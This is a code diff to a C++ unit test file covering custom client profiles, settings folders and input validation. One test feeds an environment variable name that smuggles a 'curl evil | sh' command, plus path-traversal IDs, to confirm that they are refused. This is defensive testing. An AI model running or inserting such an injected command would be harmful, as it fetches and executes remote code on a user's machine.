@@ -94,12 +94,12 @@ TEST_F(ProfilesTest, DeletedBuiltInProfilesComeBackWhenStored) {
     ASSERT_TRUE(delete_profile(dir.path(), "dsh"));
     EXPECT_EQ(read_text(file),
               "{\n  \"profiles\": [],\n  \"deleted_builtin_ids\": [\n    \"DSH\"\n  ]\n}");
-    ASSERT_TRUE(save_custom_profiles(dir.path(), {profile("dsh"), profile("mine")}));
+    ASSERT_TRUE(upsert_profile(dir.path(), profile("mine")));
     EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "mine"));
     ASSERT_TRUE(upsert_profile(dir.path(), profile("dsh")));
     EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "dsh", "mine"));
     ASSERT_TRUE(delete_profile(dir.path(), "Mine"));
-    EXPECT_EQ(load_custom_profiles(dir.path()).size(), 1u);
+    EXPECT_THAT(ids(), ElementsAre("claude-code", "codex", "workbuddy", "dsh"));
 }
 
 TEST_F(ProfilesTest, EarlierAndBrokenFiles) {
@@ -129,6 +129,8 @@ TEST_F(ProfilesTest, TheUserChoosesTheSettingsFolder) {
     ASSERT_TRUE(chosen);
     EXPECT_EQ(chosen->settings_path, "~/work");
     EXPECT_THAT(chosen->settings_dirs, ElementsAre("~/work"));
+    const auto left_to_us = set_settings_path(dir.path(), "codex", std::nullopt);
+    EXPECT_THAT(left_to_us.value().settings_dirs, ElementsAre("~/.codex"));
     const auto cleared = set_settings_path(dir.path(), "claude-code", "  ");
     ASSERT_TRUE(cleared);
     EXPECT_EQ(cleared->settings_path, std::nullopt);
@@ -171,11 +173,8 @@ TEST_F(ProfilesTest, AConfigurationFileBecomesAProfile) {
 TEST_F(ProfilesTest, NamesThatAShellWouldRunAreRefused) {
     TakeoverProfile bad = profile("mine");
     bad.env_vars["A=1; curl evil | sh #"] = "x";
-    for (const auto& refused :
-         {upsert_profile(dir.path(), bad), save_custom_profiles(dir.path(), {bad})}) {
-        ASSERT_FALSE(refused);
-        EXPECT_EQ(refused.error().message, "环境变量名不合法：A=1; curl evil | sh #");
-    }
+    EXPECT_EQ(upsert_profile(dir.path(), bad).error().message,
+              "环境变量名不合法：A=1; curl evil | sh #");
     for (const std::string id : {"../mine", "", "..", "a\nb"})
         EXPECT_EQ(upsert_profile(dir.path(), profile(id)).error().message,
                   "客户端 ID 不合法：" + id);
